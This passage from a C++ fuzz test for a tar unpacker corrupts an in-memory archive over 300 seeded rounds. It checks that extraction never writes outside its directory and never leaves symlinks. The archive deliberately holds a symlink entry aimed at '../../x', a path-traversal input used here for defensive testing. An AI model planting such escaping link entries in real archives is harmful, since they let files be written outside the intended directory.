  std::string tar = rawTar({{.name = "a/one.jsonl", .data = std::string(700, 'a')},
                            {.name = "ln", .type = '2', .linkname = "../../x"},
                            {.name = "b/two", .data = "two", .mode = 0600}});
  // The fixed seed makes the 300 rounds the same on every run.
  uint32_t x = 99;
  auto next = [&x] { return x = x * 1664525 + 1013904223; };
  for (int round = 0; round < 300; ++round) {
    std::string damaged = tar;
    // Each round makes 1 to 4 flips. The XOR value lies in 1..255 and is never zero, so a flip
    // always changes its byte, unless two flips hit the same byte.
    for (int flips = 1 + static_cast<int>(next() % 4); flips > 0; --flips) {
      damaged[next() % damaged.size()] ^= static_cast<char>(1 + next() % 255);
    }
    fs::TempDir box;
    std::string d = box.path() + "/d";
    (void)UnpackRemap(stringSource(gzipBytes(damaged)), d, round % 2 == 0);
    // d does not exist beforehand. Every path found must be d or lie below it, and no link may
    // exist anywhere in the box.
    for (auto& it : std::filesystem::recursive_directory_iterator(box.path())) {
      std::string p = it.path().string();
      EXPECT_TRUE(p == d || p.starts_with(d + "/")) << "round " << round << ": " << p;
      EXPECT_FALSE(it.is_symlink()) << p;
    }
  }
}

}  // namespace
}  // namespace kavel::archive
